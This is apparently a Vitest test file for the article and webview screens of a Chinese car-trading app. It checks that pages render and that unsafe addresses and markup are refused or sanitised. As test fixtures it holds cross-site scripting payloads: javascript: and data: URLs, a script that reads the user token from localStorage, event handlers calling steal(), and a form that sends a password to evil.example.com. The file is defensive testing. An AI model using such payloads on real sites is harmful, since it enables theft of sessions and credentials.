import { describe, expect, it, vi } from 'vitest'
import { http, HttpResponse } from 'msw'
import { server } from '@sandbox/node'
import { articlePages } from '@sandbox/articles'
import { settings } from '@/config'
import { articleAddress, articleUrlParam, ARTICLE_PATHS } from '@/utils/article'
import { mountScreen, useScreenKit } from '@/test/screen'

useScreenKit()

/** Opens the screen of `route` with `query`, signed out as from the log-in screen; its component. */
async function openScreen(route: string, query: Record<string, string>) {
  return (await mountScreen(route, query, { signedIn: false })).wrapper
}

describe.each(['pages/mine/ruleweb', 'pages/mine/set/ruleweb'])('%s', (route) => {
  it('shows the user-service agreement passed unencoded', async () => {
    const w = await openScreen(route, { url: articleUrlParam(articleAddress('userAgreement')) })
    await vi.waitFor(() => expect(w.find('article h1').exists()).toBe(true))
    expect(w.find('article h1').text()).toBe('Velquin换车用户服务协议')
    expect(w.text()).toContain('账号注册与使用')
  })

  it('shows an address of 80 characters or more passed as URI-encoded JSON text', async () => {
    const path = '/wap/article/20220331/1509480643661172737.html?from=certification&channel=approved-card'
    const address = settings.articleHost + path
    expect(address.length).toBeGreaterThanOrEqual(80)
    server.use(http.get(settings.articleHost + ARTICLE_PATHS.privacy, () => new HttpResponse(articlePages[ARTICLE_PATHS.privacy], { headers: { 'Content-Type': 'text/html' } })))
    const w = await openScreen(route, { url: articleUrlParam(address) })
    await vi.waitFor(() => expect(w.find('article h1').text()).toBe('Velquin换车隐私政策'))
  })

  it.each([
    ['javascript:alert(document.cookie)'],
    ['data:text/html,<script>alert(1)</script>'],
    [encodeURIComponent(JSON.stringify(`javascript:alert(1)//${'x'.repeat(80)}`))],
  ])('refuses %s with a message and shows no page', async (url) => {
    const w = await openScreen(route, { url })
    expect(w.find('[role="alert"]').text()).toContain('无法打开该页面')
    expect(w.find('iframe').exists()).toBe(false)
    expect(w.find('article').exists()).toBe(false)
  })
})

describe('web pages', () => {
  it('an article of the article host is shown without its scripts, handlers and styles', async () => {
    const hostile = `<html><head><style>body{display:none}</style></head><body>
      <h1 onclick="steal()">账号注销须知</h1><script>window.stolen = localStorage.getItem('vq:_user')</script>
      <p>注销后无法恢复</p><img src="${settings.ossBaseUrl}a.png" onerror="steal()"><a href="javascript:steal()">点此</a>
      <form action="https://evil.example.com"><input name="pwd"></form></body></html>`
    server.use(http.get(settings.articleHost + ARTICLE_PATHS.accountDeletion, () => new HttpResponse(hostile, { headers: { 'Content-Type': 'text/html' } })))
    const w = await openScreen('pages/mine/ruleweb', { url: articleAddress('accountDeletion') })
    await vi.waitFor(() => expect(w.find('article p').text()).toBe('注销后无法恢复'))
    const html = w.find('article').html()
    expect(html).not.toMatch(/script|onclick|onerror|<style|<form|<input|javascript:/i)
    expect(w.find('article a').attributes('href')).toBeUndefined()
    expect(w.find('article img').attributes('loading')).toBe('lazy')
  })

  it('links of an article open in the browser, relative ones against the article\'s address', async () => {
    const page = '<p><a href="https://www.example.gov.cn/law">法规原文</a><a href="/wap/article/2.html">相关</a></p>'
    server.use(http.get(settings.articleHost + ARTICLE_PATHS.accountDeletion, () => new HttpResponse(page, { headers: { 'Content-Type': 'text/html' } })))
    const open = vi.fn(() => null)
    vi.stubGlobal('open', open)
    const w = await openScreen('pages/mine/ruleweb', { url: articleAddress('accountDeletion') })
    await vi.waitFor(() => expect(w.findAll('article a')).toHaveLength(2))
    await w.findAll('article a')[0]!.trigger('click')
    await w.findAll('article a')[1]!.trigger('click')
    expect(open.mock.calls).toEqual([
      ['https://www.example.gov.cn/law', '_blank', 'noopener,noreferrer'],
      [`${settings.articleHost}/wap/article/2.html`, '_blank', 'noopener,noreferrer'],
    ])
    vi.unstubAllGlobals()
  })

  it('another https page is framed with scripts only, without referrer', async () => {
    const src = 'https://claims.example.com/record?vin=LSVAM4187C2184847&from=report'
    const w = await openScreen('pages/mine/webview', { src: encodeURIComponent(src) })
    const frame = w.find('iframe')
    expect(frame.attributes()).toMatchObject({ src, sandbox: 'allow-scripts', referrerpolicy: 'no-referrer' })
  })

  it('a page that does not load says so', async () => {
    const w = await openScreen('pages/mine/ruleweb', { url: `${settings.articleHost}/wap/article/none.html` })
    await vi.waitFor(() => expect(w.find('[role="alert"]').text()).toBe('页面加载失败，请稍后再试'))
  })

  it('the web-page screen with an empty src shows an empty screen', async () => {
    const w = await openScreen('pages/mine/webview', { src: '' })
    expect(w.text()).toBe('')
    expect(w.find('iframe').exists()).toBe(false)
  })

  it('the web-page screen refuses a javascript: address', async () => {
    const w = await openScreen('pages/mine/webview', { src: encodeURIComponent('javascript:alert(1)') })
    expect(w.find('[role="alert"]').text()).toContain('无法打开该页面')
    expect(w.find('iframe').exists()).toBe(false)
  })
})
